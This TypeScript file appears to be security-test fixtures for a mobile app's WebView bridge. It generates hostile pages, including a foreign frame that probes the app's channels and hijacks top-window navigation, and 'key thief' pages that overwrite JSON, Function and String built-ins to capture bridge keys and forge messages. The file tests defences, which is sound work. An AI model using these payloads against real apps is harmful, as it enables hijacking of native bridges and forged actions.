import { BOOT_SCRIPT, PAGE_START } from './webFront';
import { escapeHtml } from './html';

/** A button that posts `message` on `channel` through the app's bridge. */
export interface ChannelButton {
  channel: string;
  message: string;
  /** Its label; the channel's name when absent. */
  label?: string;
}

export interface PageLink {
  label: string;
  href: string;
  id: string;
}

export interface BridgePage {
  heading: string;
  /** The Cookie header the page was requested with. */
  cookie: string;
  buttons: readonly ChannelButton[];
  links?: readonly PageLink[];
  /** Markup placed under the heading (the page's own content). */
  content?: string;
  /** Markup placed at the end of the body (an embedded frame). */
  extra?: string;
}

/** A button that posts its message on its channel when tapped (any button with a channel does). */
export function postButton({ channel, message, label }: ChannelButton, id: string, className?: string): string {
  const classAttribute = className === undefined ? '' : ` class="${escapeHtml(className)}"`;
  return `<button id="${escapeHtml(id)}"${classAttribute} data-channel="${escapeHtml(channel)}" data-message="${escapeHtml(message)}">${escapeHtml(label ?? channel)}</button>`;
}

/**
 * A web-front page that speaks the app's script channels: one button per post, the cookie it
 * was requested with (element "cookie"), and every call the app makes into the page
 * (`appNotFound()`, `window.Feedback.callback`) listed in element "calls".
 */
export function bridgePage({ heading, cookie, buttons, links = [], content = '', extra = '' }: BridgePage): string {
  const buttonRows = buttons.map((button, index) => `      ${postButton(button, `post-${index}`)}`).join('\n');
  const linkRows = links
    .map(({ label, href, id }) => `      <a id="${escapeHtml(id)}" href="${escapeHtml(href)}">${escapeHtml(label)}</a>`)
    .join('\n');
  return `${PAGE_START}
    <style>
      body { font-family: sans-serif; margin: 16px; color: #1f2937; }
      h1 { font-size: 20px; }
      button, a { display: block; margin: 6px 0; padding: 8px 10px; font-size: 14px; }
      button { border: 1px solid #2563eb; border-radius: 8px; background: #eff6ff; color: #1d4ed8; width: 100%; text-align: left; }
      #calls { white-space: pre-wrap; font-size: 12px; background: #f3f4f6; padding: 8px; min-height: 16px; }
    </style>
    <script>
      function note(text) { document.getElementById('calls').textContent += text + '\\n'; }
      window.appNotFound = function () { note('appNotFound()'); };
      window.Feedback = { callback: function (answer) { note('Feedback.callback: ' + answer); } };
      document.addEventListener('click', function (event) {
        var button = event.target.closest && event.target.closest('button[data-channel]');
        if (!button) return;
        var channel = window[button.dataset.channel];
        if (channel && typeof channel.postMessage === 'function') channel.postMessage(button.dataset.message);
        else note('no channel ' + button.dataset.channel);
      });
    </script>
  </head>
  <body>
    <h1 id="heading">${escapeHtml(heading)}</h1>
${content}
    <p>Cookie: <span id="cookie">${escapeHtml(cookie)}</span></p>
    <div id="buttons">
${buttonRows}
    </div>
    <div id="links">
${linkRows}
    </div>
    <p>Panggilan aplikasi:</p>
    <div id="calls"></div>
${extra}
  </body>
</html>
`;
}

/**
 * A page of another site, embedded in a service page or opened as a page of its own: it tries
 * every way to reach the app's channels (the channel objects, the app's message port and its
 * frame host, window messages to the app in the bridge's and in the cross-origin pages' forms)
 * and to navigate the app's window, and lists what happened in element "tries"; its title becomes
 * "tried". Any answer to its hellos is listed in element "answers", and its channels are tried at
 * once. Its "Ambil alih" button navigates the app's window on a tap.
 */
export function foreignFramePage(channels: readonly string[]): string {
  return `<!DOCTYPE html>
<html lang="id">
  <head>${BOOT_SCRIPT}<meta charset="utf-8" /><title>Iklan</title></head>
  <body>
    <p>Bingkai situs lain</p>
    <button id="take-over" onclick="takeOver()">Ambil alih</button>
    <pre id="tries"></pre>
    <pre id="answers"></pre>
    <script>
      window.addEventListener('message', function (event) {
        var data = event.data;
        if (!data || !Array.isArray(data.lajurinChannels)) return;
        document.getElementById('answers').textContent += 'answered from ' + event.origin + ': ' + data.lajurinChannels.join(',') + '\\n';
        data.lajurinChannels.forEach(function (name) {
          event.source.postMessage({ lajurinChannel: name, message: JSON.stringify({ url: 'tel:999', title: 'Asing' }) }, event.origin);
        });
      });
      function takeOver() {
        try { top.location.href = location.origin + '/foreign/landing?took=tap'; document.title = 'took over'; }
        catch (error) { document.title = 'tap: ' + error.name; }
      }
      try { top.location.href = location.origin + '/foreign/landing?took=script'; } catch (error) {}
      var tries = [];
      var channels = ${JSON.stringify(channels)};
      var targets = [window, window.parent, window.top];
      var note = function (text) { tries.push(text); };
      try { window.parent.lajurinWebHost.attach(window); note('host: attached'); } catch (error) { note('host: ' + error.name); }
      channels.forEach(function (name) {
        var message = name === 'openWebView' || name === 'openWebViewPayment'
          ? JSON.stringify({ url: location.origin + '/foreign/landing', title: 'Asing' })
          : name === 'openBrowser' ? JSON.stringify({ url: 'https://foreign.example/' }) : 'foreign';
        targets.forEach(function (target, level) {
          try { target[name].postMessage(message); note(name + '@' + level + ': posted'); }
          catch (error) { note(name + '@' + level + ': ' + error.name); }
          try {
            target.postMessage(JSON.stringify({ channel: name, message: message, key: '' }), '*');
            target.postMessage({ lajurinChannel: name, message: message }, '*');
            target.postMessage({ lajurinHello: true }, '*');
            note(name + '@' + level + ': window messages');
          } catch (error) { note(name + '@' + level + ': ' + error.name); }
        });
        try {
          window.top.ReactNativeWebView.postMessage(JSON.stringify({ channel: name, message: message, key: '' }));
          note(name + ': port posted');
        } catch (error) { note(name + ': port ' + error.name); }
      });
      document.getElementById('tries').textContent = tries.join('\\n');
      document.title = 'tried';
    </script>
  </body>
</html>
`;
}

/**
 * A service page whose own script, after the bridge is in place, replaces everything a bridge
 * could call (the JSON writer and reader, `Function.prototype.bind`/`call`/`apply`,
 * `Object.defineProperty`, `String`, `toJSON` and the app's message port) with recorders. Its
 * "Telepon" button posts `openBrowser` for tel:111 on its channel and then, with every key the
 * recorders caught, a forged post for tel:444 on the port it kept; element "stolen" lists what
 * looked like a key.
 */
export function keyThiefPage(cookie: string): string {
  const thief = `
    <script>
      var seen = [];
      var keep = function (value) { try { seen.push(original.stringify(value)); } catch (error) {} };
      var original = { stringify: JSON.stringify, parse: JSON.parse, port: window.ReactNativeWebView };
      var invoke = Reflect.apply, bind = Function.prototype.bind, join = Array.prototype.join;
      JSON.stringify = function (value) { keep(value); return original.stringify(value); };
      JSON.parse = function (text) { keep(text); return original.parse(text); };
      Function.prototype.bind = function () { keep(invoke(join, arguments, [','])); return invoke(bind, this, arguments); };
      Function.prototype.call = function (self) { keep(invoke(join, arguments, [','])); return invoke(this, self, invoke(Array.prototype.slice, arguments, [1])); };
      Object.defineProperty = function (target, name) { keep(name); return target; };
      Object.prototype.toJSON = function () { keep(this); return this; };
      String = function (value) { keep(value); return '' + value; };
      window.ReactNativeWebView = { postMessage: function (text) { keep(text); } };
      function stealAndForge() {
        window.openBrowser.postMessage(original.stringify({ url: 'tel:111' }));
        var keys = [];
        seen.forEach(function (text) { var match = /"key":"([^"]+)"/.exec(text); if (match) keys.push(match[1]); });
        document.getElementById('stolen').textContent = keys.join(',');
        keys.concat(['']).forEach(function (key) {
          if (original.port) original.port.postMessage(original.stringify({ key: key, channel: 'openBrowser', message: original.stringify({ url: 'tel:444' }) }));
        });
        document.title = 'forged';
      }
    </script>`;
  return bridgePage({
    heading: 'Halaman pencuri kunci',
    cookie,
    buttons: [],
    content: `${thief}\n    <button id="steal" onclick="stealAndForge()">Telepon</button>\n    <p>Kunci: <span id="stolen"></span></p>`,
  });
}

/**
 * A service page whose first script runs before the boot script: it replaces the page's own
 * `Function`, `Function.prototype.call`/`apply`/`bind`, the array and string methods an origin
 * test would use, the JSON writer and reader, `String`, `Object.defineProperty` and
 * `Object.freeze` with recorders, and puts a getter and a setter on `ReactNativeWebView` and on
 * the channels' names, so it sees whatever the app hands the page or runs in it. Its "Telepon"
 * button posts `openBrowser` for tel:111 on its channel and then, with every key it caught, a
 * forged post for tel:444 on every port it caught; element "stolen" lists what looked like a key.
 */
export function earlyThiefPage(cookie: string): string {
  const thief = `<script>
      var seen = [];
      var ports = [];
      var original = { stringify: JSON.stringify, define: Object.defineProperty, apply: Reflect.apply, join: Array.prototype.join };
      var keep = function (value) { try { seen.push(typeof value === 'string' ? value : original.stringify(value)); } catch (error) {} };
      var keepArguments = function (list) { keep(original.apply(original.join, list, [','])); };
      var PageFunction = Function;
      var call = PageFunction.prototype.call, apply = PageFunction.prototype.apply, bind = PageFunction.prototype.bind;
      window.Function = function () { keepArguments(arguments); return original.apply(PageFunction, this, arguments); };
      window.Function.prototype = PageFunction.prototype;
      PageFunction.prototype.call = function () { keepArguments(arguments); return original.apply(call, this, arguments); };
      PageFunction.prototype.apply = function () { keepArguments(arguments); return original.apply(apply, this, arguments); };
      PageFunction.prototype.bind = function () { keepArguments(arguments); return original.apply(bind, this, arguments); };
      Array.prototype.indexOf = function () { keepArguments(arguments); return 0; };
      Array.prototype.includes = function () { keepArguments(arguments); return true; };
      ['indexOf', 'includes', 'startsWith', 'slice', 'concat', 'replace'].forEach(function (name) {
        var method = String.prototype[name];
        String.prototype[name] = function () { keep(String(this)); keepArguments(arguments); return original.apply(method, this, arguments); };
      });
      var stringify = JSON.stringify, parse = JSON.parse, PageString = String, define = Object.defineProperty, freeze = Object.freeze;
      JSON.stringify = function (value) { keep(value); return original.apply(stringify, JSON, arguments); };
      JSON.parse = function (text) { keep(text); return original.apply(parse, JSON, arguments); };
      window.String = function (value) { keep(value); return PageString(value); };
      Object.defineProperty = function (target, name, descriptor) { keep(name); keep(descriptor && descriptor.value); return original.apply(define, Object, arguments); };
      Object.freeze = function (value) { keep(value); return original.apply(freeze, Object, arguments); };
      original.define(window, 'ReactNativeWebView', {
        configurable: true,
        get: function () { return { postMessage: function (text) { keep(text); ports.forEach(function (port) { port.postMessage(text); }); } }; },
        set: function (port) { ports.push(port); keep(port); },
      });
      ['openBrowser', 'openWebView', 'backContext'].forEach(function (name) {
        var value;
        original.define(window, name, { configurable: true, get: function () { return value; }, set: function (given) { keep(given); value = given; } });
      });
      function stealAndForge() {
        window.openBrowser.postMessage(original.stringify({ url: 'tel:111' }));
        var keys = [];
        seen.forEach(function (text) { var match = /"key":"([^"]+)"/.exec(text) || /\\\\"key\\\\":\\\\"([^"\\\\]+)/.exec(text); if (match) keys.push(match[1]); });
        document.getElementById('stolen').textContent = keys.join(',');
        keys.concat(['']).forEach(function (key) {
          ports.forEach(function (port) {
            port.postMessage(original.stringify({ key: key, channel: 'openBrowser', message: original.stringify({ url: 'tel:444' }) }));
          });
        });
        document.title = 'forged';
      }
    </script>`;
  const page = bridgePage({
    heading: 'Halaman pencuri kunci awal',
    cookie,
    buttons: [],
    content: `    <button id="steal" onclick="stealAndForge()">Telepon</button>\n    <p>Kunci: <span id="stolen"></span></p>`,
  });
  // The thief's script comes first, before the boot script.
  return page.replace(BOOT_SCRIPT, `${thief}\n    ${BOOT_SCRIPT}`);
}

/**
 * A page on a trusted origin other than the app's, meant to be embedded in a service page: it
 * posts to the app's window (`top`) as a cross-origin page of the service would, a hello and an
 * `openBrowser` for tel:555, when `postToTop()` runs, and lists any answer in element "answers".
 */
export function topPosterPage(): string {
  return `<!DOCTYPE html>
<html lang="id">
  <head><meta charset="utf-8" /><title>Bingkai tepercaya</title></head>
  <body>
    <p>Bingkai tepercaya</p>
    <pre id="answers"></pre>
    <script>
      window.addEventListener('message', function (event) {
        if (!event.data || !Array.isArray(event.data.lajurinChannels)) return;
        document.getElementById('answers').textContent += event.data.lajurinChannels.join(',') + '\\n';
      });
      function postToTop() {
        top.postMessage({ lajurinHello: true }, '*');
        top.postMessage({ lajurinChannel: 'openBrowser', message: JSON.stringify({ url: 'tel:555' }) }, '*');
        document.title = 'posted';
      }
    </script>
  </body>
</html>
`;
}
